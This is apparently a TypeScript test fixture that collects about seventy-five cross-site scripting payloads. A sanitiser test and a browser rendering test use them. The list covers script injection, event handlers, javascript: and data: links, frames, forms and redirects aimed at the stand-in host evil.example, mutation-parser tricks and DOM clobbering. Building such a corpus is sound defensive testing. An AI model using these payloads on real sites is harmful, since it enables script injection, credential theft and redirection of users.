/**
 * Hostile announcement HTML, kept as test data for the sanitiser and for the
 * browser test that renders each one in the message card and the
 * announcement screen. A payload that gets through calls `__xss(n)` (n its
 * place in this list), opens a dialog, or leaves for evil.example.
 */
export const EVIL_ORIGIN = 'https://evil.example'

const b64 = (s: string) => btoa(s)

/** Each payload with `N` standing for its own number. */
const templates: string[] = [
  // plain scripts
  '<script>__xss(N)</script>',
  `<script src="${EVIL_ORIGIN}/x.js"></script>`,
  '<scr<script>ipt>__xss(N)</scr</script>ipt>',
  '<SCRIPT>__xss(N)</SCRIPT>',
  '<script type="module">__xss(N)</script>',
  // event handlers
  '<img src=x onerror=__xss(N)>',
  '<img/src=x/onerror=__xss(N)>',
  '<img src="x" onerror="&#95;&#95;xss(N)">',
  '"><img src=x onerror=__xss(N)>',
  '<svg onload=__xss(N)>',
  '<svg><animate onbegin=__xss(N) attributeName=x dur=1s>',
  '<body onload=__xss(N)>',
  '<body onpageshow=__xss(N)>',
  '<details open ontoggle=__xss(N)>x</details>',
  '<video><source onerror=__xss(N)></video>',
  '<audio src=x onerror=__xss(N)></audio>',
  '<input autofocus onfocus=__xss(N)>',
  '<select autofocus onfocus=__xss(N)></select>',
  '<textarea autofocus onfocus=__xss(N)></textarea>',
  '<marquee onstart=__xss(N)>x</marquee>',
  '<div onmouseover=__xss(N) onpointerenter=__xss(N)>hover</div>',
  '<a href="#" onclick="__xss(N)">tap</a>',
  '<p onanimationstart=__xss(N) style="animation:spin 1s">x</p>',
  '<img src="x:__xss(N)" onerror=eval(src.slice(2))>',
  '<frameset onload=__xss(N)>',
  // hostile links
  '<a href="javascript:__xss(N)">tap</a>',
  '<a href="JaVaScRiPt:__xss(N)">tap</a>',
  '<a href="&#106;avascript:__xss(N)">tap</a>',
  '<a href="java&#x09;script:__xss(N)">tap</a>',
  '<a href=" javascript:__xss(N)">tap</a>',
  '<a href="javascript&colon;__xss(N)">tap</a>',
  `<a href="data:text/html;base64,${b64('<script>opener.__xss(N)</script>')}">tap</a>`,
  '<a href="vbscript:msgbox(1)">tap</a>',
  '<a href="/pages/login/index">tap</a>',
  `<a href="${EVIL_ORIGIN}/" target="_top" ping="${EVIL_ORIGIN}/ping">tap</a>`,
  '<svg><a xlink:href="javascript:__xss(N)"><text x=10 y=10>tap</text></a></svg>',
  '<math href="javascript:__xss(N)">tap</math>',
  // hostile pictures
  '<img src="javascript:__xss(N)">',
  `<img src="data:image/svg+xml;base64,${b64('<svg xmlns="http://www.w3.org/2000/svg" onload="__xss(N)"/>')}">`,
  '<img src="data:text/html,<script>__xss(N)</script>">',
  '<video poster="javascript:__xss(N)"></video>',
  '<table background="javascript:__xss(N)"><tr><td>x</td></tr></table>',
  '<img srcset="x 1x" onerror=__xss(N)>',
  // frames, objects, forms
  '<iframe src="javascript:__xss(N)"></iframe>',
  `<iframe src="${EVIL_ORIGIN}/"></iframe>`,
  '<iframe srcdoc="<script>parent.__xss(N)</script>"></iframe>',
  '<iframe src="data:text/html,<script>parent.__xss(N)</script>"></iframe>',
  `<object data="data:text/html;base64,${b64('<script>parent.__xss(N)</script>')}"></object>`,
  '<embed src="javascript:__xss(N)">',
  `<form action="${EVIL_ORIGIN}/" method="post"><input name=a value=b><button>go</button></form>`,
  '<form><button formaction="javascript:__xss(N)">go</button></form>',
  `<form id=f action="${EVIL_ORIGIN}/"></form><img src=x onerror=f.submit()>`,
  '<isindex action=javascript:__xss(N) type=image>',
  // navigation and document takeover
  `<meta http-equiv="refresh" content="0;url=${EVIL_ORIGIN}/">`,
  `<base href="${EVIL_ORIGIN}/">`,
  `<link rel="stylesheet" href="${EVIL_ORIGIN}/x.css">`,
  `<style>@import '${EVIL_ORIGIN}/x.css'; body{display:none}</style>`,
  '<div style="background:url(javascript:__xss(N))">x</div>',
  `<img src=1 onerror="top.location='${EVIL_ORIGIN}/'">`,
  // parser tricks
  '<math><mtext><table><mglyph><style><img src=x onerror=__xss(N)>',
  '<noscript><p title="</noscript><img src=x onerror=__xss(N)>">',
  '<svg><style><img src=x onerror=__xss(N)></style></svg>',
  '<template><img src=x onerror=__xss(N)></template>',
  '<title><img src=x onerror=__xss(N)></title>',
  '<xmp><img src=x onerror=__xss(N)></xmp>',
  '<!--<img src=x onerror=__xss(N)>-->',
  '<![CDATA[<img src=x onerror=__xss(N)>]]>',
  '<textarea><img src=x onerror=__xss(N)></textarea>',
  '<svg></p><style><a id="</style><img src=1 onerror=__xss(N)>">',
  '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=__xss(N) src>">',
  // clobbering and borrowed looks
  '<img name="getElementById"><form id="__xss"></form>',
  '<a id="location" href="javascript:__xss(N)">x</a>',
  '<div class="van-overlay" id="app" style="position:fixed;inset:0;z-index:9999">cover</div>',
  '<p data-test="turnover" aria-hidden="true">borrowed</p>',
]

/** The corpus, each payload with its own number. */
export const XSS_CORPUS: readonly string[] = templates.map((t, i) => t.replaceAll('__xss(N)', `__xss(${i})`))
